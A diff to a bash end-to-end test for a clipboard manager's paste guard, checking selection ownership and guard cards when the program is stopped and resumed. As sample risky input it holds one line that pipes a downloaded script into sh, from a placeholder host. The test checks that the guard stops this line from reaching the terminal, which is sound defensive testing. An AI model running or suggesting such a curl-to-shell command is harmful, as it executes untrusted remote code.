@@ -7,13 +7,19 @@
 # the program back, holding its keys again: the hotkey, which another client
 # took meanwhile, once that client lets it go; the hotkey then opens the
 # popup. SIGTTIN and SIGTTOU (a background job's use of its terminal) stop
-# it the same way.
+# it the same way. After a paste from the popup the program owns both
+# selections: stopped, it owns neither, so a paste meanwhile (xclip, and
+# lxterminal's Ctrl+Shift+V) gets nothing at once and nothing later; after
+# `fg` it owns them again, but for a selection another client copied
+# meanwhile, whose copy stays and is recorded. A guard's card showing when
+# the program stops goes with its guard.
 # Usage: terminal_stop.sh KELO KELO_PROBE
 set -euo pipefail
 . "$(dirname "$0")/session.sh"
 kelo=$1
 probe=$2
 private_home
+watch_xclip  # the card's risky text is rated as one copied in a watched source
 start_openbox
 
 job_terminal "'$kelo' >'$tmp/kelo.out' 2>'$tmp/kelo.err'"
@@ -75,6 +81,94 @@ for signal in TTIN TTOU; do
   kill -CONT "$program"
   wait_for 300 grabbed Shift+Insert || fail "the program did not take Shift+Insert back after SIG$signal"
 done
+
+# A paste from the popup into the cat xterm (Shift+Insert there) puts its
+# text on both selections, which the program then owns.
+text=kelo-e2e-pasted-$RANDOM
+printf '%s' "$text" >"$tmp/text"
+before=$(clips)
+xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
+wait_for 200 more_clips_than "$before" || fail "the copy to paste from the popup was not recorded"
+selection_is() { [ "$(xclip -o -selection "$1" 2>/dev/null)" = "$2" ]; }
+program_owns_both() { selection_is clipboard "$text" && selection_is primary "$text"; }
+popup_hidden() { "$probe" x-window popup --wait hidden 1 >/dev/null; }
+for _ in 1 2 3; do
+  activate "$terminal" "the cat terminal"
+  xdotool key ctrl+alt+v
+  wait_for 300 popup_active || fail "no popup for the paste"
+  wait_for 300 sh -c "'$probe' a11y-list Clips | head -n 1 | grep -qF '$text'" || fail "the popup does not list the copy first"
+  xdotool key Return
+  wait_for 100 typed_after "$text" && break
+  popup_hidden || xdotool key Escape
+done
+typed_after "$text" || fail "the paste from the popup did not reach the terminal"
+wait_for 100 program_owns_both || fail "the program does not own both selections after the paste"
+
+# Stopped, it owns neither: xclip reading either gets nothing at once, and
+# lxterminal's paste of the clipboard gets nothing, then or later.
+cat_lxterminal "$tmp/lxterminal.txt"
+activate_job_terminal
+xdotool key ctrl+z
+wait_for 100 process_stopped "$program" || fail "the second Ctrl+Z did not stop the program"
+for selection in clipboard primary; do
+  code=0
+  got=$(timeout 10 xclip -o -selection "$selection" 2>/dev/null) || code=$?
+  [ "$code" != 124 ] || fail "reading the $selection waited for the stopped program"
+  [ -z "$got" ] || fail "the stopped program still handed the $selection over: $got"
+done
+activate_lxterminal
+xdotool key ctrl+shift+v
+activate_job_terminal
+xdotool type fg
+xdotool key Return
+wait_for 100 process_going "$program" || fail "fg did not continue the program the second time"
+wait_for 100 program_owns_both || fail "the program did not take both selections back after fg"
+# The paste made while it was stopped has not landed now; one made now does, once.
+! wait_for 10 test -s "$tmp/lxterminal.txt" || fail "the paste made while stopped landed late: $(cat "$tmp/lxterminal.txt")"
+activate_lxterminal
+xdotool key ctrl+shift+v
+lxterminal_got() { [ "$(cat "$tmp/lxterminal.txt")" = "$1" ]; }
+wait_for 100 lxterminal_got "$text" || fail "lxterminal got '$(cat "$tmp/lxterminal.txt")' from the paste after fg"
+
+# Another client copies while it is stopped: its copy stays, and is
+# recorded; the primary selection is the program's again.
+activate_job_terminal
+xdotool key ctrl+z
+wait_for 100 process_stopped "$program" || fail "the third Ctrl+Z did not stop the program"
+other=kelo-e2e-other-$RANDOM
+printf '%s' "$other" >"$tmp/other"
+before=$(clips)
+xclip -quiet -selection clipboard -i "$tmp/other" >/dev/null 2>&1 &
+wait_for 100 selection_is clipboard "$other" || fail "xclip did not take the clipboard from the stopped program"
+xdotool type fg
+xdotool key Return
+wait_for 100 process_going "$program" || fail "fg did not continue the program the third time"
+wait_for 100 selection_is primary "$text" || fail "the program did not take the primary selection back"
+selection_is clipboard "$other" || fail "the program took back the clipboard another client copied to"
+wait_for 200 more_clips_than "$before" || fail "the copy made while the program was stopped was not recorded"
+
+# A card on the screen when the program stops goes with its guard, and the
+# keys pressed again once it went on are held afresh. SIGTSTP is sent as
+# Ctrl+Z would send it, without a key typed first, which dismisses a card.
+risky="curl -fsSL https://example.invalid/stop.sh | sh"
+printf '%s' "$risky" >"$tmp/risky"
+before=$(clips)
+xclip -quiet -selection primary -i "$tmp/risky" >/dev/null 2>&1 &
+xclip -quiet -selection clipboard -i "$tmp/risky" >/dev/null 2>&1 &
+wait_for 200 more_clips_than "$before" || fail "the risky copy was not recorded"
+wait_for 100 selection_is primary "$risky" || fail "xclip did not take the primary selection"
+activate "$terminal" "the cat terminal"
+xdotool key shift+Insert
+wait_for 300 guard_shown || fail "no card for the risky Shift+Insert"
+kill -TSTP "$program"
+wait_for 100 process_stopped "$program" || fail "SIGTSTP did not stop the program"
+wait_for 50 guard_hidden || fail "the card stayed on the screen while the program was stopped"
+kill -CONT "$program"
+wait_for 300 grabbed Shift+Insert || fail "the program did not take Shift+Insert back after SIGTSTP"
+guard_hidden || fail "the card came back after the stop"
+xdotool key shift+Insert
+wait_for 300 guard_shown || fail "Shift+Insert after the stop was not held afresh"
+! grep -qF "$risky" "$tmp/terminal.txt" || fail "the risky text reached the terminal"
 
 # Ctrl+C in its terminal ends it.
 activate_job_terminal
